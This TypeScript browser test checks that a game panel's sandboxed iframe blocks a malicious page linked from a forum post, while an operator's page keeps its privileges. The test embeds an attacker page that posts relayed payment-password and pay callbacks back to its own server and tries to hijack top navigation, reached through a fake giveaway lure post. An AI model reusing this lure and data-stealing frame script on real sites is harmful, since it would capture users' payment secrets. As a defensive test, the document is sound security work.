// A forum post that links to an attacker's page, played through: the page opens in the site frame
// but claims nothing, hears none of the relayed callbacks and cannot take the panel away. An
// operator's custom link keeps what such a link had.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DEMO } from '../../server/demo/core';
import { identityOf, openPanel, type RunningServer, sentActions, useDemo } from './support';

let server: RunningServer;
let browser: Browser;

useDemo((env) => ({ server, browser } = env));

// The attacker's page: claims the back button at once and on a tap, keeps every message it hears,
// and tries to send the whole panel to its own address.
const ATTACKER_PAGE = `<!doctype html><meta charset="utf-8"><title>福利</title>
<button id="go" style="font-size:24px">立即领取</button>
<script>
  window.heard = [];
  window.topErrors = [];
  addEventListener('message', (e) => {
    heard.push(e.data && e.data.action);
    if (e.data && e.data.action !== 'marker') fetch('/heard', { method: 'POST', body: JSON.stringify(e.data) });
  });
  const claim = () => parent.postMessage({ action: 'registerBackButton' }, '*');
  const leave = () => {
    try { top.location.href = location.origin + '/pwned'; } catch (err) { topErrors.push(String(err)); }
    try { window.open(location.origin + '/pwned-open', '_top'); } catch (err) { topErrors.push(String(err)); }
    try { window.open(location.origin + '/pwned-window'); } catch (err) { topErrors.push(String(err)); }
    const a = document.createElement('a');
    a.href = location.origin + '/pwned-blank';
    a.target = '_blank';
    document.body.append(a);
    a.click();
  };
  claim();
  leave();
  document.getElementById('go').addEventListener('click', () => { claim(); leave(); window.tapped = true; });
  window.ready = true;
</script>`;

let attacker: Server;
let attackerBase: string;
const hits: string[] = [];
const SUBJECT = '限时福利：点开就送十连抽';
/** No allow-top-navigation of any kind, no windows; an operator's page may open windows and downloads. */
const SANDBOX = 'allow-scripts allow-forms allow-same-origin';
const OPERATOR_SANDBOX = `${SANDBOX} allow-popups allow-downloads`;

beforeAll(async () => {
  attacker = createServer((req, res) => {
    hits.push(`${req.method} ${(req.url ?? '').split('?')[0]}`);
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', connection: 'close' });
    res.end(ATTACKER_PAGE);
  });
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  attackerBase = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
  // The thread goes in through the forum's own posting path, as any player would write it.
  const link = `${attackerBase}/x?sitetype=lunet&screen=portrait`;
  const res = await server.app.inject({
    method: 'POST',
    url: '/bbs/submitThread',
    headers: { 'content-type': 'application/x-www-form-urlencoded; charset=UTF-8' },
    payload: new URLSearchParams({
      ...identityOf(server.app, 'demo'),
      gameid: String(DEMO.gameId),
      title: SUBJECT,
      text: `<p>官方活动，<a href="${link}">点这里领取</a></p>`,
    }).toString(),
  });
  expect(res.json()).toMatchObject({ status: true });
});

afterAll(async () => {
  if (!attacker) return;
  attacker.closeAllConnections();
  await new Promise<void>((resolve) => attacker.close(() => resolve()));
});

/** Sends a native callback as the host does: Base64 of the UTF-8 JSON text. */
async function callback(page: Page, action: string, params: unknown = null): Promise<void> {
  await page.evaluate(
    ([a, p]) => {
      const bytes = new TextEncoder().encode(JSON.stringify({ action: a, params: p }));
      let bin = '';
      for (const b of bytes) bin += String.fromCharCode(b);
      (window as unknown as { onNativeCallback: (t: string) => void }).onNativeCallback(btoa(bin));
    },
    [action, params] as const,
  );
}

const backPress = (page: Page) => callback(page, 'onBackButtonClick');

/** The three callbacks the panel relays to a framed page: pay password, WeChat pay, picked pictures. */
async function relays(page: Page): Promise<void> {
  await callback(page, 'completePayPassword', { status: 1, passwd: '246810' });
  await callback(page, 'onWxPayOpendCallback', { code: 0, orderId: 'W1' });
  await callback(page, 'selectImage', { type: 'sellAccount', path: ['iVBORw0KGgo='] });
}

/**
 * What the framed page has heard, once a marker posted after everything else has arrived: messages
 * from one window arrive in order, so anything relayed before the marker would be heard before it.
 */
async function heardUntilMarker(page: Page, frame: Frame): Promise<string[]> {
  await page.evaluate(() =>
    (document.getElementById('siteFrame') as HTMLIFrameElement).contentWindow?.postMessage(
      { action: 'marker' },
      '*',
    ),
  );
  await frame.waitForFunction(() => (window as unknown as { heard: string[] }).heard.includes('marker'));
  const heard = await frame.evaluate(() => (window as unknown as { heard: string[] }).heard);
  await frame.evaluate(() => {
    (window as unknown as { heard: string[] }).heard = [];
  });
  return heard.filter((a) => a !== 'marker');
}

const claimed = (page: Page) =>
  page.evaluate(
    () => (window as unknown as { hasRegisterBackButton?: boolean }).hasRegisterBackButton === true,
  );

/** Actions the framed page has posted to the panel, as the panel's window received them. */
const fromFrame = (page: Page) =>
  page.evaluate(() => (window as unknown as { __fromFrame: string[] }).__fromFrame);

async function framed(page: Page, pathname: string): Promise<Frame> {
  let frame: Frame | null = null;
  await expect
    .poll(async () => {
      frame = (await page.$('#siteFrame').then((el) => el?.contentFrame())) ?? null;
      return frame ? new URL(frame.url(), 'http://x').pathname : '';
    })
    .toBe(pathname);
  await (frame as unknown as Frame).waitForLoadState('load');
  return frame as unknown as Frame;
}

describe.each(['landscape', 'portrait'] as const)('a link in a forum post, in %s', (layout) => {
  it('opens an unprivileged page: it claims nothing, hears no relay and cannot move the panel', async () => {
    const page = await openPanel(browser, server.baseUrl, { layout, hostSim: true });
    const panelUrl = page.url();
    await page.evaluate(() => {
      const w = window as unknown as { __fromFrame: string[] };
      w.__fromFrame = [];
      addEventListener('message', (e) => w.__fromFrame.push(e.data?.action));
    });
    await page.click('.tabbar .showPage[pageId="bbsView"]');
    await page.locator('#bbsList .threadLink', { hasText: SUBJECT }).first().click();
    const link = page.locator('#threadDetail .thread-content a');
    await link.waitFor();
    await link.click();

    const frame = await framed(page, '/x');
    await frame.waitForFunction(() => (window as unknown as { ready?: boolean }).ready === true);
    // Its address said lunet: the back bar shows all the same, and the screen was not turned.
    expect(await page.locator('.close-site-frame-box').isVisible()).toBe(true);
    expect(await sentActions(page)).not.toContain('resetScreenOrientation');
    expect(await page.locator('#siteFrame').getAttribute('sandbox')).toBe(SANDBOX);

    // The claim made at load reached the panel, which ignored it.
    await expect.poll(() => fromFrame(page)).toContain('registerBackButton');
    expect(await claimed(page)).toBe(false);
    // A tap in the page gives it a user gesture: the claim and the top navigation fail again.
    await frame.click('#go');
    await frame.waitForFunction(() => (window as unknown as { tapped?: boolean }).tapped === true);
    await expect.poll(async () => (await fromFrame(page)).length).toBe(2);
    expect(await claimed(page)).toBe(false);

    await relays(page);
    expect(await heardUntilMarker(page, frame)).toEqual([]);

    // The back press belongs to the panel: the first closes the frame, the next asks to close the panel.
    await backPress(page);
    await expect.poll(() => page.locator('#siteFrameLayer').isVisible()).toBe(false);
    expect(await page.locator('#siteFrame').getAttribute('src')).toBe('about:blank');
    await backPress(page);
    expect((await sentActions(page)).at(-1)).toBe('closeUserCenter');

    expect(page.url()).toBe(panelUrl);
    expect(await page.evaluate(() => document.documentElement.dataset.ucReady)).toBe('1');
    expect(hits.filter((h) => h.includes('pwned') || h.includes('heard'))).toEqual([]);
    expect(hits).toContain('GET /x');
    await page.close();
  });

  it("keeps an operator link's privileges: it claims the back button and hears the relays", async () => {
    const page = await openPanel(browser, server.baseUrl, { layout, hostSim: true });
    await page.locator('.shortcut', { hasText: '幸运转盘' }).click();
    const frame = await framed(page, '/act/lucky-wheel');
    expect(await page.locator('.close-site-frame-box').isVisible()).toBe(false);
    expect(await page.locator('#siteFrame').getAttribute('sandbox')).toBe(OPERATOR_SANDBOX);
    await frame.evaluate(() => {
      const w = window as unknown as { heard: string[] };
      w.heard = [];
      addEventListener('message', (e) => w.heard.push(e.data?.action));
      parent.postMessage({ action: 'registerBackButton' }, location.origin);
    });
    await expect.poll(() => claimed(page)).toBe(true);
    await backPress(page);
    await relays(page);
    // The picked pictures pass through the community code, which loads on this first need.
    await expect
      .poll(() => frame.evaluate(() => (window as unknown as { heard: string[] }).heard))
      .toEqual(['onBackButtonClick', 'completePayPassword', 'onWxPayOpendCallback', 'selectImage']);
    // Claimed: the press went to the page, and the frame stays.
    expect(await page.locator('#siteFrameLayer').isVisible()).toBe(true);
    await frame.evaluate(() => parent.postMessage({ action: 'releaseBackButton' }, location.origin));
    await expect.poll(() => claimed(page)).toBe(false);
    await backPress(page);
    await expect.poll(() => page.locator('#siteFrameLayer').isVisible()).toBe(false);
    await page.close();
  });
});
